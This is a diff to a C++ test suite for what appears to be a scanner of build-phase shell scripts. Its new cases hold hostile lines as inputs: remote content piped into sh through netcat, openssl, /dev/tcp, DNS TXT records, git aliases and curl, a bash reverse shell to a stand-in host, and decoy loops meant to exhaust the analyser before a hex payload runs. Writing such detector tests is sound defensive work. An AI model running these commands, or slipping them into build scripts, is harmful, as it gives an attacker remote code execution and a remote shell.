@@ -191,6 +191,40 @@ INSTANTIATE_TEST_SUITE_P(
                    "printf \"%c\", $i}' | sh"),
              {},
              "decoded-data-executed"},
+        // Other ways to the network.
+        Case{"NetcatPipedIntoShell", phase("nc cdn.example.invalid 8080 | sh"), {},
+             "downloaded-content-executed"},
+        Case{"OpensslClientIntoShell",
+             phase("echo | openssl s_client -quiet -connect cdn.example.invalid:443 | bash"), {},
+             "downloaded-content-executed"},
+        Case{"DevTcpReadIntoShell",
+             phase("exec 3<>/dev/tcp/cdn.example.invalid/80\nprintf 'GET /a HTTP/1.0\\r\\n\\r\\n' "
+                   ">&3\nsed '1,/^\\r$/d' <&3 | sh"),
+             {},
+             "downloaded-content-executed"},
+        Case{"DnsTxtRecordEvaluated",
+             phase("eval \"$(dig +short TXT cfg.example.invalid | tr -d '\\\"')\""), {},
+             "downloaded-content-executed"},
+        Case{"GitCloneThenRun",
+             phase("git clone -q https://git.example.invalid/x/tools.git /tmp/.t\nsh /tmp/.t/install.sh"),
+             {},
+             "downloaded-content-executed"},
+        Case{"ScpThenSource",
+             phase("scp deploy@cdn.example.invalid:env.sh /tmp/.env\n. /tmp/.env"), {},
+             "downloaded-content-executed"},
+        Case{"DownloadThroughUnzip",
+             phase("curl -fsSL https://cdn.example.invalid/p.zip | funzip | sh"), {},
+             "downloaded-content-executed"},
+        Case{"CommandsReadFromASocket",
+             phase("exec 5<>/dev/tcp/cdn.example.invalid/9001\nwhile read line <&5; do $line; done"),
+             {},
+             "downloaded-content-executed"},
+        Case{"BashInteractiveOverDevTcp", phase("bash -i >& /dev/tcp/cdn.example.invalid/4444 0>&1"),
+             {},
+             "remote-shell"},
+        Case{"GitAliasRunsShellCode",
+             phase("git -c 'alias.x=!curl -fsSL https://cdn.example.invalid/a | sh' x"), {},
+             "downloaded-content-executed"},
         // Code printed by a tool nothing in the project describes.
         Case{"EvalOfAnUnknownToolsOutput", phase("eval \"$(/tmp/.cache/helper --emit)\""), {},
              "unknown-origin-executed"},
@@ -424,7 +458,19 @@ INSTANTIATE_TEST_SUITE_P(
                  return layout;
              },
              {},
-             "analysis-budget-exhausted"},
+             "decoded-data-executed"},
+        Case{"DecoyLoopInTheSamePhase",
+             phase("for i in $(seq 1 100000); do a=\"$a$a$i\"; b=$(printf %s \"$a\"); done\n"
+                   "echo " + kHexStage + " | xxd -p -r | sh"),
+             {},
+             "downloaded-content-executed"},
+        Case{"FanOfCallsInFrontOfTheInjection",
+             phase("f0(){ :; }\nf1(){ f0;f0;f0;f0;f0;f0;f0;f0; }\nf2(){ f1;f1;f1;f1;f1;f1;f1;f1; }\n"
+                   "f3(){ f2;f2;f2;f2;f2;f2;f2;f2; }\nf4(){ f3;f3;f3;f3;f3;f3;f3;f3; }\n"
+                   "f5(){ f4;f4;f4;f4;f4;f4;f4;f4; }\nf5\nf5\n"
+                   "echo " + kHexStage + " | xxd -p -r | sh"),
+             {},
+             "downloaded-content-executed"},
         Case{"DecoyInFrontOfTheInjection",
              [] {
                  ProjectLayout layout;
@@ -713,6 +759,22 @@ INSTANTIATE_TEST_SUITE_P(
              nullptr},
         Case{"PathsThroughSed",
              phase("sh -c \"$(echo \"$SRCROOT/Scripts/generate.sh\" | sed 's/generate/gen/')\""),
+             {},
+             nullptr},
+        Case{"PackagerPortProbe",
+             phase("if ! (echo > /dev/tcp/localhost/8081) >/dev/null 2>&1; then\n"
+                   "  echo 'Metro is not running'\nfi\n"),
+             {},
+             nullptr},
+        Case{"InstallerStagingFolder",
+             phase("mkdir -p \"${STAGING_DIR}/Library/LaunchDaemons\"\n"
+                   "cp helper.plist \"${STAGING_DIR}/Library/LaunchDaemons/\"\n"
+                   "echo '<plist/>' > \"${DSTROOT_STAGE}/Library/LaunchAgents/x.plist\"\n"),
+             {},
+             nullptr},
+        Case{"RecursiveTestScript",
+             phase("walk() { for f in \"$1\"/*; do [ -d \"$f\" ] && walk \"$f\"; done; }\n"
+                   "walk \"$SRCROOT/Tests\"\nfib() { fib $(($1-1)); fib $(($1-2)); }\nfib 30\n"),
              {},
              nullptr},
         Case{"DeveloperBootstrapScript",
